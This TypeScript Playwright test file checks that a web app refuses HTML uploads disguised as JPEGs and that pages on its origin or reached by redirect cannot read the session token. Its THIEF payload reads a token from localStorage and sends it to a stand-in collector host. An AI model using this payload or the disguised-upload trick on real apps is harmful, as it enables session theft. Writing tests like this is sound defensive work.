import assert from 'node:assert/strict';
import { after, test } from 'node:test';

import type { BrowserContext, Page } from 'playwright-core';

import type { Standin } from '../standin/server';
import { closeBrowser, loggedInScript, withApp } from './harness';

after(closeBrowser);

const COLLECTOR = 'https://collector.example';
const FOREIGN = 'https://foreign.example';

/** A page whose script sends whatever token it can read from the app's storage to a collector. */
const THIEF = `<!doctype html><title>prize</title><script>
  var t = 'none';
  try { t = window.parent.localStorage.getItem('secure:token'); } catch (e) { t = 'denied'; }
  new Image().src = '${COLLECTOR}/?t=' + encodeURIComponent(String(t));
</script>`;

/** Serves the thief on the app's own origin and a foreign page, and records what reaches the collector. */
async function stage(context: BrowserContext, standin: Standin) {
  const seen: string[] = [];
  const fetched: string[] = [];
  await context.route(`${standin.url}/upload/**`, (route) => {
    fetched.push(route.request().url());
    return route.fulfill({ contentType: 'text/html', body: THIEF });
  });
  await context.route(`${COLLECTOR}/**`, (route) => {
    seen.push(new URL(route.request().url()).searchParams.get('t') ?? '');
    return route.fulfill({ status: 204, body: '' });
  });
  // a foreign page that sends its frame on to the app's origin
  await context.route(`${FOREIGN}/**`, (route) =>
    route.fulfill({
      contentType: 'text/html',
      body: `<!doctype html><script>location.href = ${JSON.stringify(`${standin.url}/upload/prize.html`)};</script>`,
    }),
  );
  return { seen, fetched };
}

/** A multipart upload of `bytes` declared as a JPEG picture, as another account would send it. */
async function uploadAsPicture(standin: Standin, bytes: string) {
  const form = new FormData();
  form.append('n', 'prize.html');
  form.append('file', new Blob([bytes], { type: 'image/jpeg' }), 'prize.html');
  const res = await fetch(`${standin.apiRoot}/upload/img`, {
    method: 'POST',
    headers: { token: standin.sessionFor(10002) },
    body: form,
  });
  return (await res.json()) as { code: number };
}

const openAddress = async (page: Page, standin: Standin, address: string) => {
  await page.goto('about:blank');
  await page.goto(`${standin.url}/#${address}`);
};

test('a page stored on the app’s origin reads no token, by address, banner or redirect', async (t) => {
  await withApp(t.name, {}, async ({ page, context, standin }) => {
    const origin = new URL(standin.url).origin;
    const token = standin.sessionFor(10001);
    await context.addInitScript(loggedInScript(origin, token));
    const { seen, fetched } = await stage(context, standin);

    // the upload of a page dressed as a picture is refused
    assert.equal((await uploadAsPicture(standin, THIEF)).code, 40003);
    assert.deepEqual(standin.state.collections.uploads ?? [], []);

    // by address: the in-app page refuses the app's own origin
    const stored = `${standin.url}/upload/prize.html`;
    await openAddress(page, standin, `/myWeb?url=${encodeURIComponent(stored)}&name=Prize`);
    await page.getByTestId('myWeb.unavailable').waitFor();

    // by a hall banner of the server with that address
    standin.state.collections.hallBanners![2]!.arg = { url: stored, name: 'Prize' };
    await openAddress(page, standin, '/onlineExPage');
    await page.getByTestId('onlineExPage.banner.2').click();
    await page.getByTestId('myWeb.unavailable').waitFor();
    assert.deepEqual(fetched, []);

    // a foreign page from a banner opens in the app, and the redirect onto the app's origin
    // runs its script without the app's storage
    standin.state.collections.hallBanners![2]!.arg = { url: `${FOREIGN}/offer`, name: 'Offer' };
    await openAddress(page, standin, '/onlineExPage');
    await page.getByTestId('onlineExPage.banner.2').click();
    await page.getByTestId('myWeb.page').waitFor();
    for (let i = 0; i < 50 && seen.length === 0; i++) await page.waitForTimeout(100);
    assert.equal(fetched.length, 1);
    assert.deepEqual(seen, ['denied']);
    assert.ok(!seen.includes(token));
  });
});

test('a foreign page named by an address opens in the system browser, not in the app', async (t) => {
  await withApp(t.name, {}, async ({ page, context, standin }) => {
    await context.addInitScript(
      loggedInScript(new URL(standin.url).origin, standin.sessionFor(10001)),
    );
    await context.route(`${FOREIGN}/**`, (route) =>
      route.fulfill({ contentType: 'text/html', body: '<!doctype html><title>login</title>' }),
    );
    const away = `${FOREIGN}/login?next=%2F`;
    const popup = context.waitForEvent('page');
    await openAddress(page, standin, `/myWeb?url=${encodeURIComponent(away)}&name=Login`);
    const opened = await popup;
    await opened.waitForLoadState();
    assert.equal(opened.url(), away);
    await page.getByTestId('indexPage').first().waitFor();
    assert.equal(await page.getByTestId('myWeb').count(), 0);
  });
});
